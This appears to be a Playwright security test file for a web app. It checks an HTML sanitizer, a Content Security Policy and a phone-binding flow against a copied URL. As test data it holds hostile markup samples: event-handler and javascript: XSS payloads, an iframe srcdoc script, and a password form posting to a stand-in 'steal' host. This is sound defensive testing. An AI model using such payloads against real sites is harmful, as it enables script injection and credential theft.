/*
 * Checks in a real browser that server markup, injected scripts and copied addresses cannot do
 * more than they should. The first group loads the app's helpers into a page as `kit`, runs markup
 * through `sanitizeHtml` and inspects the resulting elements. The next test reads the script
 * policy of the built app and then tries it out with an inline script. The last one opens a copied
 * phone-binding address in a separate browser context and expects the server to refuse the
 * binding.
 */
import { test, expect } from './fixtures'
import { solveSlider, sentCode, LOGIN_URL } from './login-helpers'
import { kitBundle, openKitPage, type Kit } from './util-bundle'

/**
 * `hacked` is the mark the sample markup tries to set; it stays undefined unless one of the
 * scripts runs.
 */
type KitWindow = Window & { kit: Kit; hacked?: number }

test.describe('server HTML shows only as content', () => {
  test.beforeAll(async () => {
    // Gives the bundling hook up to two minutes. The hook comes before the tests of this group,
    // which open their pages with `openKitPage`.
    test.setTimeout(120_000)
    await kitBundle()
  })

  /** What of the cleaned markup could act instead of being read. */
  const leaksOf = (html: string) => {
    // `page.evaluate` sends this function to the browser as source text, so it may use only its
    // argument and the page's globals. The types vanish on the way and do no harm.
    const w = window as unknown as KitWindow
    const box = document.createElement('div')
    box.innerHTML = w.kit.sanitizeHtml(html)
    // Put into the document because a detached element has no computed style, and the position
    // check below would find nothing.
    document.body.append(box)
    const leaks: string[] = []
    for (const el of box.querySelectorAll('*')) {
      // The computed value is the same however the markup spells it, with extra spaces or
      // `!important`.
      const position = getComputedStyle(el).position
      if (position === 'fixed' || position === 'sticky') leaks.push(`${el.localName} pinned`)
      if (/^(form|input|button|select|textarea|iframe|frame|object|embed|style|link|meta|base)$/.test(el.localName)) {
        leaks.push(el.localName)
      }
      for (const attr of el.attributes) {
        // The second pattern is anchored at both ends: `href` is reported, while `data-href`,
        // under which the sanitizer keeps a link's address, is not.
        if (/^on/i.test(attr.name) || /^(href|xlink:href|srcdoc|action|formaction|target)$/i.test(attr.name)) {
          leaks.push(`${el.localName}@${attr.name}`)
        }
      }
    }
    box.remove()
    // `clean` is returned only to serve as the failure message, so a failing case prints the
    // markup that came out.
    return { leaks, ran: w.hacked === 1, clean: w.kit.sanitizeHtml(html) }
  }

  const hostile: [string, string][] = [
    [
      'a fixed full-screen overlay',
      '<div style="position:fixed;inset:0;z-index:99999;background:#fff">You won!</div><p>text</p>',
    ],
    ['a sticky banner', '<div style="position: sticky !important; top: 0">banner</div>'],
    [
      'a form with a password field',
      '<form action="https://evil.example.org/steal"><input type="password" name="p"><button>OK</button></form>',
    ],
    ['a lone control', '<p>Name <input autofocus onfocus="window.hacked=1"></p><select><option>a</option></select>'],
    ['a link to an outside host', '<a href="https://evil.example.org/prize" target="_top">prize</a>'],
    ['a link that runs script', '<a href="javascript:window.hacked=1">tap</a>'],
    ['an inline frame with its own page', '<iframe srcdoc="<script>parent.hacked=1</script>"></iframe><b>x</b>'],
    ['event attributes', '<img src="x.png" onerror="window.hacked=1"><div onclick="window.hacked=1">d</div>'],
    ['a style sheet that restyles the app', '<style>body{display:none}</style><p>p</p>'],
    ['an SVG link', '<svg><a xlink:href="javascript:window.hacked=1"><text>t</text></a></svg>'],
  ]
  // Each pair becomes a test of its own, named after its first item, so those texts must differ
  // from one another.
  for (const [what, html] of hostile) {
    test(`drops ${what}`, async ({ page }) => {
      await openKitPage(page)
      const result = await page.evaluate(leaksOf, html)
      expect(result.leaks, result.clean).toEqual([])
      expect(result.ran).toBe(false)
    })
  }

  test('keeps headings, lists, tables, pictures and the text of links', async ({ page }) => {
    await openKitPage(page)
    const html =
      '<h2>Rules</h2><ul><li>one</li></ul><ol><li>two</li></ol>' +
      '<table><thead><tr><th>k</th></tr></thead><tbody><tr><td>v</td></tr></tbody></table>' +
      '<p style="color:red;position:relative">p</p><img src="https://img.partner.example.com/a.png" alt="a">' +
      '<a href="https://evil.example.org/x">more</a><a href="/pages/goods/goods_details/index?id=3">goods</a>'
    const clean = await page.evaluate((h) => (window as unknown as KitWindow).kit.sanitizeHtml(h), html)
    // An exact comparison: everything returns unchanged, `position:relative` included, except
    // links. Their address moves from `href` to `data-href` and they gain a `role`, whether they
    // point outside or into the app.
    expect(clean).toBe(
      '<h2>Rules</h2><ul><li>one</li></ul><ol><li>two</li></ol>' +
        '<table><thead><tr><th>k</th></tr></thead><tbody><tr><td>v</td></tr></tbody></table>' +
        '<p style="color:red;position:relative">p</p><img src="https://img.partner.example.com/a.png" alt="a">' +
        '<a data-href="https://evil.example.org/x" role="link">more</a>' +
        '<a data-href="/pages/goods/goods_details/index?id=3" role="link">goods</a>',
    )
  })
})

test('the built app carries a script policy and starts under it', async ({ page, consoleErrors }) => {
  // Init scripts run before the page's own, so violations during startup are recorded too. `seen`
  // and `window.violations` are the same array, so later entries show up in both.
  await page.addInitScript(() => {
    const seen: string[] = []
    ;(window as unknown as { violations: string[] }).violations = seen
    document.addEventListener('securitypolicyviolation', (e) => seen.push(`${e.violatedDirective} ${e.blockedURI}`))
  })
  await page.goto('/')
  await expect(page.locator('.tab-bar')).toBeVisible()
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
  // The trailing space keeps longer names such as `script-src-elem` from matching. If the
  // directive is missing, the result is undefined and the comparison below fails.
  const scripts = policy?.split('; ').find((d) => d.startsWith('script-src '))
  expect(scripts).toBe("script-src 'self' 'wasm-unsafe-eval'")
  // Both checks come before the injection, which causes a violation on purpose.
  expect(await page.evaluate(() => (window as unknown as { violations: string[] }).violations)).toEqual([])
  expect(consoleErrors).toEqual([])

  // In force, not only written down: a script put into the running page is refused.
  const injected = await page.evaluate(
    () =>
      new Promise<string>((resolve) => {
        const w = window as unknown as { injectedRan?: boolean }
        document.addEventListener('securitypolicyviolation', (e) => resolve(`refused by ${e.effectiveDirective}`))
        const script = document.createElement('script')
        script.textContent = 'window.injectedRan = true'
        document.body.append(script)
        // An inline script runs during `append`, so its mark can be read on the next line. If it
        // was refused, the violation event arrives later and settles the promise instead.
        if (w.injectedRan) resolve('ran')
      }),
  )
  // The policy names only `script-src`, but the browser reports the finer directive for script
  // elements, which falls back to it.
  expect(injected).toBe('refused by script-src-elem')
})

test('the binding address carries no key, and a copy of it cannot bind elsewhere', async ({
  page,
  browser,
  request,
  consoleErrors,
}) => {
  await page.goto(LOGIN_URL)
  await page.locator('.login__input.is-account').fill('nophone01')
  await page.locator('.login__input.is-password').fill('Nophone@2025')
  await page.locator('.login__tick').tap()
  await page.locator('.login__submit').tap()
  await expect(page.locator('.login-mobile__input.is-address')).toBeVisible()
  const copied = page.url()
  expect(copied).toMatch(/#\/pages\/users\/app_login\/index\?isNumberBindingFlag=1&uid=1007$/)
  // `history.length` is at least 1, so the expression yields the address.
  expect(await page.evaluate(() => history.length && location.href)).not.toMatch(/authKey|key=/i)

  // A new context shares no cookies or storage with the first page, so the address is all that it
  // takes over.
  const other = await browser.newContext({ viewport: { width: 375, height: 812 }, hasTouch: true, isMobile: true })
  const thief = await other.newPage()
  // The thief even adds the key back to the copied address: it is refused all the same.
  await thief.goto(copied + '&authKey=guessed')
  await expect(thief.locator('.login-mobile__input.is-address')).toBeVisible()
  // The added key must also vanish from the address.
  expect(thief.url()).not.toContain('guessed')
  const phone = '13600136098'
  await thief.locator('.login-mobile__input.is-address').fill(phone)
  // Moving to the code field leaves the phone field, which starts the check of the number. The
  // listener is set first, and its reply is awaited before a code is asked for.
  const checked = thief.waitForResponse((res) => res.url().includes('/login/register/binding/phone/check'))
  await thief.locator('.login-mobile__input.is-code').tap()
  await checked
  await thief.locator('.login-mobile__send').tap()
  await solveSlider(thief, request, 'mouse')
  await thief.locator('.login-mobile__input.is-code').fill(await sentCode(request, phone))
  // The path is also part of the check's address above, so the POST condition singles out the
  // binding call.
  const bound = thief.waitForResponse(
    (res) => res.url().includes('/login/register/binding/phone') && res.request().method() === 'POST',
  )
  await thief.locator('.login-mobile__submit').tap()
  // The slider is solved and the code is the one really sent, so the refusal cannot be put down to
  // either. The reason shows in the toast: the login credential is invalid.
  expect(((await (await bound).json()) as { code: number }).code).toBe(400)
  await expect(thief.locator('.van-toast')).toContainText('登录凭证无效')
  await expect(thief).toHaveURL(/app_login/)
  await thief.screenshot({ path: '/tmp/shots/sec/bind-copied-address.png' })
  await other.close()
  // Asks the server once more whether the number is taken; false shows that the refused call left
  // nothing behind.
  expect((await (await request.get(`/api/front/login/register/binding/phone/check?phone=${phone}`)).json()).data).toBe(
    false,
  )
  expect(consoleErrors).toEqual([])
})
